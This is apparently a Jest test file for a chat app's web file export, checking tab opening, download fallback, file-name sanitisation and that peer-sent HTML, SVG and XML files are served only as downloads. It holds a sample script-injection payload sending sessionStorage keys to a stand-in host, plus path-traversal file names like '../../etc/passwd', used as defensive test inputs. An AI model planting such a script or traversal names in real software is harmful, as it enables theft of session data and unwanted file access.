// Taking a cached file out of the web build: the app's own export steps over the web file
// system, activity launcher and photo library, with a browser that records what it was asked to
// open or save (and can refuse a new tab, as a pop-up blocker does).
import { createResourceExport } from '@/media/accessors/resourceExport';
import { createWebActivityLauncher } from '@/platform/activityLauncher.web';
import type { BrowserHandOff } from '@/platform/browserHandOff.web';
import { fileSystem, readableFileAddress } from '@/platform/fileSystem.web';
import { createWebPhotoLibrary } from '@/platform/photoLibrary.web';

class RecordingBrowser implements BrowserHandOff {
  readonly tabs: string[] = [];
  readonly downloads: { address: string; fileName: string }[] = [];
  refusesTabs = false;

  openInNewTab(address: string): boolean {
    if (this.refusesTabs) return false;
    this.tabs.push(address);
    return true;
  }

  download(address: string, fileName: string): void {
    this.downloads.push({ address, fileName });
  }
}

const folder = fileSystem.joinUri(fileSystem.cacheDirectoryUri(), 'resources', 'files');
let browser: RecordingBrowser;

function exporter() {
  return createResourceExport({
    fileSystem,
    activityLauncher: createWebActivityLauncher(browser),
    photoLibrary: createWebPhotoLibrary(browser),
  });
}

// The test runtime's URL cannot make object addresses; a browser's makes one per blob, and
// shows what the address names as the blob's type.
let made = 0;
const blobTypes = new Map<string, string>();
beforeAll(() => {
  jest.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
    const address = `blob:test/${(made += 1)}`;
    blobTypes.set(address, (blob as Blob).type);
    return address;
  });
  jest.spyOn(URL, 'revokeObjectURL').mockImplementation(() => undefined);
});

/** The browser's fetch as far as a download reads it: one answer with its Content-Type. */
function answering(body: string, contentType: string | null): typeof fetch {
  return async () =>
    ({
      status: 200,
      headers: new Headers(contentType === null ? {} : { 'content-type': contentType }),
      body: null,
      arrayBuffer: async () => new TextEncoder().encode(body).buffer,
    }) as Response;
}

/** A file downloaded into the cache as the server served it. */
async function served(name: string, body: string, contentType: string | null): Promise<string> {
  const uri = fileSystem.joinUri(folder, name);
  const realFetch = globalThis.fetch;
  globalThis.fetch = answering(body, contentType);
  try {
    await fileSystem.downloadFile('https://chat.example/media/files/1', uri);
  } finally {
    globalThis.fetch = realFetch;
  }
  return uri;
}

beforeEach(async () => {
  browser = new RecordingBrowser();
  await fileSystem.createDirectory(folder);
});

afterEach(async () => {
  await fileSystem.deleteDirectory(fileSystem.joinUri(fileSystem.cacheDirectoryUri(), 'resources'));
});

describe('opening a downloaded file', () => {
  it('opens the file in a new tab from the address the browser can read', async () => {
    const uri = fileSystem.joinUri(folder, '3f2a.txt');
    await fileSystem.writeText(uri, '会议纪要');
    await exporter().openResourceExternally({ uri, mimeType: 'text/plain' });
    expect(browser.tabs).toEqual([readableFileAddress(uri)]);
    expect(browser.tabs[0]).toMatch(/^blob:/);
    expect(browser.downloads).toEqual([]);
  });

  it('downloads the file under its name where the browser refuses the tab', async () => {
    const uri = fileSystem.joinUri(folder, '3f2a.txt');
    await fileSystem.writeText(uri, '会议纪要');
    browser.refusesTabs = true;
    await exporter().openResourceExternally({ uri });
    expect(browser.downloads).toEqual([{ address: readableFileAddress(uri), fileName: '3f2a.txt' }]);
  });

  it.each([
    ['the name the message shows', '季度报告 (终版).txt', '季度报告 (终版).txt'],
    ['only the last segment of a name that reads as a path', '../../etc/passwd', 'passwd'],
    ['only the last segment of a name with backslashes', '..\\..\\boot.ini', 'boot.ini'],
    ['a name cleared of control characters', 'a\u0000b\nc.txt', 'abc.txt'],
    ['the cached name for a name that names nothing', '..', '3f2a.txt'],
    ['the cached name for an empty name', '', '3f2a.txt'],
  ])('where the tab is refused, downloads under %s', async (_case, name, saved) => {
    const uri = fileSystem.joinUri(folder, '3f2a.txt');
    await fileSystem.writeText(uri, '会议纪要');
    browser.refusesTabs = true;
    await exporter().openResourceExternally({ uri, name });
    expect(browser.downloads).toEqual([{ address: readableFileAddress(uri), fileName: saved }]);
    expect(browser.tabs).toEqual([]);
  });

  it('opens a link in a new tab and fails for a file that is gone', async () => {
    await exporter().openResourceExternally({ uri: 'https://example.com/doc' });
    expect(browser.tabs).toEqual(['https://example.com/doc']);
    await expect(exporter().openResourceExternally({ uri: fileSystem.joinUri(folder, 'gone.pdf') })).rejects.toEqual(
      new Error('缓存文件不存在，请重新下载'),
    );
  });
});

describe('files a peer sent', () => {
  const HOSTILE = '<script>fetch("https://collect.example/?" + Object.keys(sessionStorage))</script>';
  const TEXT = 'text/plain;charset=utf-8';

  // The cached copy is named by its hash and the extension of the message's name.
  it.each<[string, string, string, string | null, string | null]>([
    ['an HTML page', 'report.html', 'a1.html', 'text/html', null],
    ['an SVG picture', 'diagram.svg', 'a2.svg', 'image/svg+xml', null],
    ['an XHTML page', 'page.xhtml', 'a3.xhtml', 'application/xhtml+xml', null],
    ['an XML file', 'feed.xml', 'a4.xml', 'application/xml', null],
    ['a page served as a PNG', 'photo.html', 'a5.html', 'image/png', null],
    ['a .txt served as HTML', 'notes.txt', 'a6.txt', 'text/html; charset=utf-8', null],
    ['a file nothing is known of', 'payload', 'a7.file', null, null],
    ['a .txt', '会议纪要.txt', 'a8.txt', 'text/plain; charset=utf-8', TEXT],
    ['a .txt served as bytes', '会议纪要.txt', 'a9.txt', 'application/octet-stream', TEXT],
    ['a PNG', 'photo.png', 'b1.png', 'image/png', 'image/png'],
    ['a PDF', 'scan.pdf', 'b2.pdf', 'application/pdf', 'application/pdf'],
  ])('%s', async (_case, name, cached, contentType, tabType) => {
    const uri = await served(cached, HOSTILE, contentType);
    await exporter().openResourceExternally({ uri, name });
    if (tabType === null) {
      expect(browser.tabs).toEqual([]);
      expect(browser.downloads).toEqual([{ address: expect.stringMatching(/^blob:/), fileName: name }]);
      expect(blobTypes.get(browser.downloads[0].address)).toBe('application/octet-stream');
    } else {
      expect(browser.downloads).toEqual([]);
      expect(browser.tabs).toHaveLength(1);
      expect(blobTypes.get(browser.tabs[0])).toBe(tabType);
    }
  });

  it('gives the views of a page served as an image an address that carries no document type', async () => {
    const uri = await served('b3.webp', HOSTILE, 'text/html');
    const address = readableFileAddress(uri);
    expect(address).toMatch(/^blob:/);
    expect(blobTypes.get(address ?? '')).toBe('application/octet-stream');
    const image = await served('b4.webp', 'RIFF', 'image/webp');
    expect(blobTypes.get(readableFileAddress(image) ?? '')).toBe('image/webp');
  });
});

it('saves an image by downloading it under its name, without asking for a permission', async () => {
  const uri = fileSystem.joinUri(folder, '9c1d.webp');
  await fileSystem.writeText(uri, 'RIFF');
  await exporter().saveImageToMediaLibrary({ uri });
  expect(browser.downloads).toEqual([{ address: readableFileAddress(uri), fileName: '9c1d.webp' }]);
  expect(browser.tabs).toEqual([]);
});
